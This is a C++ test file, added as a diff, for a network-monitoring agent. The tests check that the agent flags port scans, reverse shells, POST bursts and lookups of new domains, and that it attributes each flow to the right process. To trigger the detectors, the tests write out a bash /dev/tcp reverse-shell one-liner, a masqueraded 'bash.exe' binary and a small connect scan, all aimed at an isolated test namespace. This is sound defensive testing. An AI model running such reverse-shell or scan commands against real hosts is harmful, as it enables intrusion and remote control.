@@ -1,0 +1,400 @@
+// The real agent in a network namespace of its own, a peer namespace beside it, and programs
+// started in the agent's namespace while it runs: what the agent stores about them names the
+// programs. Needs root; skipped otherwise.
+
+#include <fcntl.h>
+#include <netinet/in.h>
+#include <sched.h>
+#include <signal.h>
+#include <sys/socket.h>
+#include <unistd.h>
+
+#include <atomic>
+#include <chrono>
+#include <cstdio>
+#include <filesystem>
+#include <fstream>
+#include <functional>
+#include <string>
+#include <thread>
+#include <vector>
+
+#include <gtest/gtest.h>
+#include <boost/asio/io_context.hpp>
+#include <boost/asio/ip/tcp.hpp>
+#include <boost/beast/core.hpp>
+#include <boost/beast/http.hpp>
+
+#include "db/sqlite.hpp"
+#include "support/agent_process.hpp"
+#include "support/netns.hpp"
+#include "support/paths.hpp"
+#include "support/wait.hpp"
+
+namespace corvantide {
+namespace {
+
+using namespace std::chrono_literals;
+namespace asio = boost::asio;
+namespace http = boost::beast::http;
+
+constexpr const char* kAgentAddress = "198.18.0.1";
+constexpr const char* kPeerAddress = "198.18.0.2";
+
+// The agent's namespace (198.18.0.1) and a peer's (198.18.0.2) joined by a veth pair. Offline: the
+// agent's default route leads to the peer, which forwards nothing, so what the agent sends to the
+// world goes unanswered, as on a dead network; otherwise it has no route beyond the pair and every
+// download fails at once.
+struct AgentAndPeer {
+    explicit AgentAndPeer(bool offline) {
+        const std::string id = std::to_string(::getpid());
+        agent = "owA" + id;
+        peer = "owB" + id;
+        auto ip = [](std::vector<std::string> args) {
+            args.insert(args.begin(), "ip");
+            return test::run_program(args) == 0;
+        };
+        ok = ip({"netns", "add", agent}) && ip({"netns", "add", peer}) &&
+             ip({"link", "add", "owX" + id, "netns", agent, "type", "veth", "peer", "name", "owY" + id, "netns", peer}) &&
+             ip({"-n", agent, "addr", "add", std::string(kAgentAddress) + "/24", "dev", "owX" + id}) &&
+             ip({"-n", peer, "addr", "add", std::string(kPeerAddress) + "/24", "dev", "owY" + id}) &&
+             ip({"-n", agent, "link", "set", "owX" + id, "up"}) && ip({"-n", peer, "link", "set", "owY" + id, "up"}) &&
+             ip({"-n", agent, "link", "set", "lo", "up"}) &&
+             test::run_program({"ip", "netns", "exec", peer, "sysctl", "-qw", "net.ipv4.ip_forward=0"}) == 0;
+        if (ok && offline) ok = ip({"-n", agent, "route", "add", "default", "via", kPeerAddress});
+    }
+    ~AgentAndPeer() {
+        test::run_program({"ip", "netns", "del", agent});
+        test::run_program({"ip", "netns", "del", peer});
+    }
+    bool ok = false;
+    std::string agent, peer;
+};
+
+bool inside(const std::string& ns, const std::function<void()>& f) {
+    bool entered = false;
+    std::thread t([&] {
+        const int fd = ::open(("/var/run/netns/" + ns).c_str(), O_RDONLY | O_CLOEXEC);
+        if (fd < 0) return;
+        entered = ::setns(fd, CLONE_NEWNET) == 0;
+        ::close(fd);
+        if (entered) f();
+    });
+    t.join();
+    return entered;
+}
+
+// A TCP listener in the peer's namespace: each connection is read once, held for `hold`, answered
+// with `reply` (when not empty) and closed by the peer.
+class PeerListener {
+public:
+    PeerListener(const std::string& ns, std::uint16_t port, std::chrono::milliseconds hold, std::string reply)
+        : hold_(hold), reply_(std::move(reply)) {
+        inside(ns, [&] {
+            fd_ = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
+            const int on = 1;
+            ::setsockopt(fd_, SOL_SOCKET, SO_REUSEADDR, &on, sizeof on);
+            sockaddr_in a{};
+            a.sin_family = AF_INET;
+            a.sin_port = htons(port);
+            a.sin_addr.s_addr = htonl(0xC6120002);  // 198.18.0.2
+            if (::bind(fd_, reinterpret_cast<sockaddr*>(&a), sizeof a) != 0 || ::listen(fd_, 128) != 0) {
+                ::close(fd_);
+                fd_ = -1;
+            }
+        });
+        if (fd_ >= 0) accepter_ = std::thread([this] { accept_all(); });
+    }
+    ~PeerListener() {
+        stop_ = true;
+        if (fd_ >= 0) ::shutdown(fd_, SHUT_RDWR);
+        if (accepter_.joinable()) accepter_.join();
+        for (auto& t : served_) t.join();
+        if (fd_ >= 0) ::close(fd_);
+    }
+    bool ok() const { return fd_ >= 0; }
+
+private:
+    void accept_all() {
+        while (!stop_) {
+            const int c = ::accept4(fd_, nullptr, nullptr, SOCK_CLOEXEC);
+            if (c < 0) return;
+            served_.emplace_back([this, c] {
+                char buf[4096];
+                (void)::recv(c, buf, sizeof buf, 0);
+                std::this_thread::sleep_for(hold_);
+                if (!reply_.empty()) (void)::send(c, reply_.data(), reply_.size(), MSG_NOSIGNAL);
+                ::close(c);
+            });
+        }
+    }
+
+    std::chrono::milliseconds hold_;
+    std::string reply_;
+    int fd_ = -1;
+    std::atomic<bool> stop_{false};
+    std::thread accepter_;
+    std::vector<std::thread> served_;
+};
+
+// Runs a shell command line in the agent's namespace and waits for it.
+int run_in(const std::string& ns, const std::string& command) {
+    return test::run_program({"ip", "netns", "exec", ns, "/bin/sh", "-c", command});
+}
+
+std::vector<std::vector<std::string>> query(const std::filesystem::path& db_path, const std::string& sql) {
+    std::vector<std::vector<std::string>> out;
+    db::Connection::Options options;
+    options.path = db_path.string();
+    auto conn = db::Connection::open(options);
+    if (!conn) return out;
+    auto rows = (*conn)->fetch_all(sql);
+    if (!rows) return out;
+    for (const auto& r : *rows) {
+        std::vector<std::string> row;
+        for (std::size_t i = 0; i < r.size(); ++i) {
+            const auto& v = r[i];
+            if (auto t = v.as_text()) row.push_back(*t);
+            else if (auto n = v.as_int()) row.push_back(std::to_string(*n));
+            else row.emplace_back();
+        }
+        out.push_back(std::move(row));
+    }
+    return out;
+}
+
+// PUT of the analysis level through the agent's API, from inside its namespace.
+bool set_analysis_level(const std::string& ns, const std::string& level) {
+    int status = 0;
+    inside(ns, [&] {
+        asio::io_context io;
+        asio::ip::tcp::socket s(io);
+        boost::system::error_code ec;
+        const bool listening = test::wait_until(
+            [&] {
+                s.close(ec);
+                s.connect({asio::ip::make_address("127.0.0.1"), 7878}, ec);
+                return !ec;
+            },
+            30s, 100ms);
+        if (!listening) return;
+        http::request<http::string_body> req{http::verb::put, "/api/config/analysis-level", 11};
+        req.set(http::field::host, "127.0.0.1:7878");
+        req.set(http::field::content_type, "application/json");
+        req.body() = "{\"level\":\"" + level + "\"}";
+        req.prepare_payload();
+        http::write(s, req, ec);
+        boost::beast::flat_buffer buf;
+        http::response<http::string_body> res;
+        http::read(s, buf, res, ec);
+        if (!ec) status = res.result_int();
+    });
+    return status == 200;
+}
+
+// A DNS query for `name` as bash's printf writes it: every byte as a \x escape.
+std::string dns_query_printf(const std::string& name) {
+    std::string q("\x12\x34\x01\x00\x00\x01\x00\x00\x00\x00\x00\x00", 12);
+    std::size_t start = 0;
+    while (start <= name.size()) {
+        const auto dot = name.find('.', start);
+        const auto label = name.substr(start, dot == std::string::npos ? std::string::npos : dot - start);
+        q.push_back(static_cast<char>(label.size()));
+        q += label;
+        if (dot == std::string::npos) break;
+        start = dot + 1;
+    }
+    q += std::string("\x00\x00\x01\x00\x01", 5);
+    std::string out;
+    char hex[8];
+    for (unsigned char c : q) {
+        std::snprintf(hex, sizeof hex, "\\x%02x", c);
+        out += hex;
+    }
+    return out;
+}
+
+bool needs_root(std::string& why) {
+    if (::geteuid() != 0) why = "needs root (network namespaces, capture)";
+    else if (::access("/usr/bin/ip", X_OK) != 0 || ::access("/usr/bin/unshare", X_OK) != 0) why = "needs ip and unshare";
+    return why.empty();
+}
+
+// A scan sent one second after "Capture prête", while start-up's downloads still wait out their
+// time-outs, is analysed like any later one: the capture thread must not queue behind them.
+TEST(OwnersAgent, FirstScanAfterStartIsAlertedWhileDownloadsStillWait) {
+    std::string why;
+    if (!needs_root(why)) GTEST_SKIP() << why;
+    AgentAndPeer net(true);
+    if (!net.ok) GTEST_SKIP() << "could not build the namespaces";
+    test::TempDir dir;
+    const auto resolv = dir.path() / "resolv.conf";
+    std::ofstream(resolv) << "nameserver 192.0.2.53\n";  // routed to the peer, which drops it
+    test::AgentProcess agent({dir.path(), {{"NO_COLOR", "1"}}, true, net.agent, resolv});
+    ASSERT_TRUE(agent.wait_for_output("✅ Capture prête sur interface", 120s)) << agent.stdout_text() << agent.stderr_text();
+    std::this_thread::sleep_for(1s);
+    ASSERT_TRUE(inside(net.peer, [] {
+        asio::io_context io;
+        for (unsigned short port = 3000; port < 3016; ++port) {
+            asio::ip::tcp::socket s(io);
+            boost::system::error_code ec;
+            s.connect({asio::ip::make_address(kAgentAddress), port}, ec);  // refused: a closed port
+        }
+    }));
+    const bool alerted = agent.wait_for_output("Behavioral alert [port_scan/", 10s);
+    EXPECT_TRUE(alerted) << "the first scan after start raised no alert\n" << agent.stdout_text();
+    agent.kill();
+}
+
+// New processes, each started while the agent runs and alive when the next socket-table reading
+// comes, are named after their programs in what the agent stores, and the detectors keyed on
+// names see them.
+TEST(OwnersAgent, NewProcessesAreNamedAndTheirDetectorsFire) {
+    std::string why;
+    if (!needs_root(why)) GTEST_SKIP() << why;
+    if (::access("/usr/bin/curl", X_OK) != 0 || ::access("/bin/bash", X_OK) != 0 ||
+        ::access("/usr/bin/python3", X_OK) != 0)
+        GTEST_SKIP() << "needs curl, bash and python3";
+    AgentAndPeer net(false);
+    if (!net.ok) GTEST_SKIP() << "could not build the namespaces";
+    test::TempDir dir;
+    const auto tools = dir.path() / "tools dir";
+    std::filesystem::create_directories(tools);
+    const auto shell = tools / "bash.exe";
+    std::filesystem::copy_file("/bin/bash", shell);
+    // A resolver client named like a shell.
+    const auto resolver_dir = dir.path() / "resolver dir";
+    std::filesystem::create_directories(resolver_dir);
+    const auto resolver = resolver_dir / "bash.exe";
+    std::filesystem::copy_file(std::filesystem::canonical("/usr/bin/python3"), resolver);
+    // A newly registered domain to look up, and no download of the list.
+    const auto geoip = dir.path() / "geoip";
+    std::filesystem::create_directories(geoip);
+    std::ofstream(geoip / "nrd-14day.txt") << "fresh-owner-test.example\n";
+
+    PeerListener shell_peer(net.peer, 6666, 2000ms, "");
+    PeerListener web_peer(net.peer, 8080, 1000ms, "HTTP/1.0 200 OK\r\nContent-Length: 2\r\n\r\nok");
+    ASSERT_TRUE(shell_peer.ok() && web_peer.ok());
+    test::AgentProcess agent(
+        {dir.path(), {{"NO_COLOR", "1"}, {"CORVANTIDE_GEOIP_DIR", geoip.string()}}, true, net.agent});
+    ASSERT_TRUE(agent.wait_for_output("✅ Capture prête sur interface", 120s)) << agent.stdout_text() << agent.stderr_text();
+    // Every packet reaches the sampled detectors (the POST burst among them).
+    ASSERT_TRUE(set_analysis_level(net.agent, "high"));
+    // The process monitor has met everything that runs so far.
+    std::this_thread::sleep_for(2s);
+
+    const std::string quoted = "'" + shell.string() + "'";
+    struct Case {
+        const char* what;
+        std::string command;
+    };
+    const Case cases[] = {
+        // Connects and writes at once, then waits for its peer (builtins only: bash would exec a
+        // last external command, and the socket would belong to that program).
+        {"reverse shell", quoted + " -c 'exec 3<>/dev/tcp/198.18.0.2/6666; echo id >&3; read -t 3 -u 3 x; true'"},
+        // 24 POSTs, each by a new curl that waits a second for its answer.
+        {"POST burst", "for i in $(seq 24); do curl -s -o /dev/null --max-time 10 -d x http://198.18.0.2:8080/ & "
+                       "done; wait"},
+        // A DNS query by a new program named like a shell, which waits a moment for an answer
+        // that never comes.
+        {"DNS by a shell", "'" + resolver.string() + "' -c \"import socket\n"
+                           "s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)\n"
+                           "s.settimeout(2)\n"
+                           "s.sendto(b'" + dns_query_printf("fresh-owner-test.example") + "', ('198.18.0.2', 53))\n"
+                           "try:\n    s.recv(512)\nexcept OSError:\n    pass\n\""},
+    };
+    for (const Case& c : cases) EXPECT_EQ(run_in(net.agent, c.command), 0) << c.what;
+
+    // A clean stop writes the flows still open.
+    ::kill(agent.pid(), SIGTERM);
+    ASSERT_EQ(agent.wait_exit(30s), std::optional<int>(0)) << agent.stdout_text() << agent.stderr_text();
+    const auto db = dir.path() / "corvantide.db";
+
+    const auto alerts = [&](const std::string& category) {
+        return query(db, "SELECT process_name, severity FROM threat_alerts WHERE category = '" + category + "'");
+    };
+    const auto reverse = alerts("reverse_shell");
+    ASSERT_FALSE(reverse.empty()) << "no reverse-shell alert\n" << agent.stdout_text();
+    EXPECT_EQ(reverse.front()[0], "bash.exe");
+
+    const auto http_alerts = alerts("http_anomaly");
+    ASSERT_FALSE(http_alerts.empty()) << "no POST-burst alert\n" << agent.stdout_text();
+    EXPECT_EQ(http_alerts.front()[0], "curl");
+    const auto flows = query(db, "SELECT process_name, COUNT(*) FROM connections WHERE dst_port = 8080 OR src_port = 8080 "
+                                 "GROUP BY process_name");
+    ASSERT_EQ(flows.size(), 1u) << "flows of the curls are named after several owners";
+    EXPECT_EQ(flows.front()[0], "curl");
+    EXPECT_GE(std::stoi(flows.front()[1]), 24);
+
+    const auto nrd = alerts("newly_registered_domain");
+    ASSERT_FALSE(nrd.empty()) << "no alert for the newly registered domain\n" << agent.stdout_text();
+    EXPECT_EQ(nrd.front()[0], "bash.exe");
+    EXPECT_EQ(nrd.front()[1], "high") << "a shell's lookup of a new domain";
+
+    EXPECT_TRUE(query(db, "SELECT process_name FROM app_stats WHERE process_name LIKE 'pid:%'").empty());
+}
+
+// A local port that one program used and closed, then another program took within the minute for
+// another peer, is stored under the second program, not its former owner.
+TEST(OwnersAgent, AReusedLocalPortIsNotNamedAfterItsFormerOwner) {
+    std::string why;
+    if (!needs_root(why)) GTEST_SKIP() << why;
+    if (::access("/usr/bin/python3", X_OK) != 0) GTEST_SKIP() << "needs python3";
+    AgentAndPeer net(false);
+    if (!net.ok) GTEST_SKIP() << "could not build the namespaces";
+    test::TempDir dir;
+    // Two programs of their own names.
+    const auto first = dir.path() / "first-owner";
+    const auto second = dir.path() / "second-owner";
+    std::filesystem::copy_file(std::filesystem::canonical("/usr/bin/python3"), first);
+    std::filesystem::copy_file(std::filesystem::canonical("/usr/bin/python3"), second);
+    PeerListener peer_a(net.peer, 9100, 3000ms, "");
+    PeerListener peer_b(net.peer, 9101, 3000ms, "");
+    ASSERT_TRUE(peer_a.ok() && peer_b.ok());
+    test::AgentProcess agent({dir.path(), {{"NO_COLOR", "1"}}, true, net.agent});
+    ASSERT_TRUE(agent.wait_for_output("✅ Capture prête sur interface", 120s)) << agent.stdout_text() << agent.stderr_text();
+    std::this_thread::sleep_for(2s);
+
+    // From local port 45000, alive past the next reading of the tables, closed by a reset (no
+    // time-wait holds the port).
+    const auto client = [&](const std::filesystem::path& program, int peer_port) {
+        return run_in(net.agent, "'" + program.string() + "' -c \"import socket, struct, time\n"
+                                 "s = socket.socket()\n"
+                                 "s.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)\n"
+                                 "s.bind(('198.18.0.1', 45000))\n"
+                                 "s.connect(('198.18.0.2', " + std::to_string(peer_port) + "))\n"
+                                 "s.sendall(b'x')\n"
+                                 "time.sleep(1.5)\n"
+                                 "s.setsockopt(socket.SOL_SOCKET, socket.SO_LINGER, struct.pack('ii', 1, 0))\n"
+                                 "s.close()\n\"");
+    };
+    ASSERT_EQ(client(first, 9100), 0);
+    // A frame the port map does not know makes it read the tables again, without the first program.
+    std::this_thread::sleep_for(2500ms);
+    inside(net.peer, [] {
+        asio::io_context io;
+        asio::ip::tcp::socket s(io);
+        boost::system::error_code ec;
+        s.connect({asio::ip::make_address(kAgentAddress), 3999}, ec);
+    });
+    std::this_thread::sleep_for(500ms);
+    ASSERT_EQ(client(second, 9101), 0);
+
+    ::kill(agent.pid(), SIGTERM);
+    ASSERT_EQ(agent.wait_exit(30s), std::optional<int>(0)) << agent.stdout_text() << agent.stderr_text();
+    const auto db = dir.path() / "corvantide.db";
+    const auto named = [&](int peer_port) {
+        return query(db, "SELECT DISTINCT process_name FROM connections WHERE (src_port = 45000 AND dst_port = " +
+                             std::to_string(peer_port) + ") OR (src_port = " + std::to_string(peer_port) +
+                             " AND dst_port = 45000)");
+    };
+    const auto first_rows = named(9100);
+    ASSERT_EQ(first_rows.size(), 1u);
+    EXPECT_EQ(first_rows.front()[0], "first-owner");
+    const auto second_rows = named(9101);
+    ASSERT_EQ(second_rows.size(), 1u) << "the second program's flows carry several names";
+    EXPECT_EQ(second_rows.front()[0], "second-owner");
+}
+
+}  // namespace
+}  // namespace corvantide
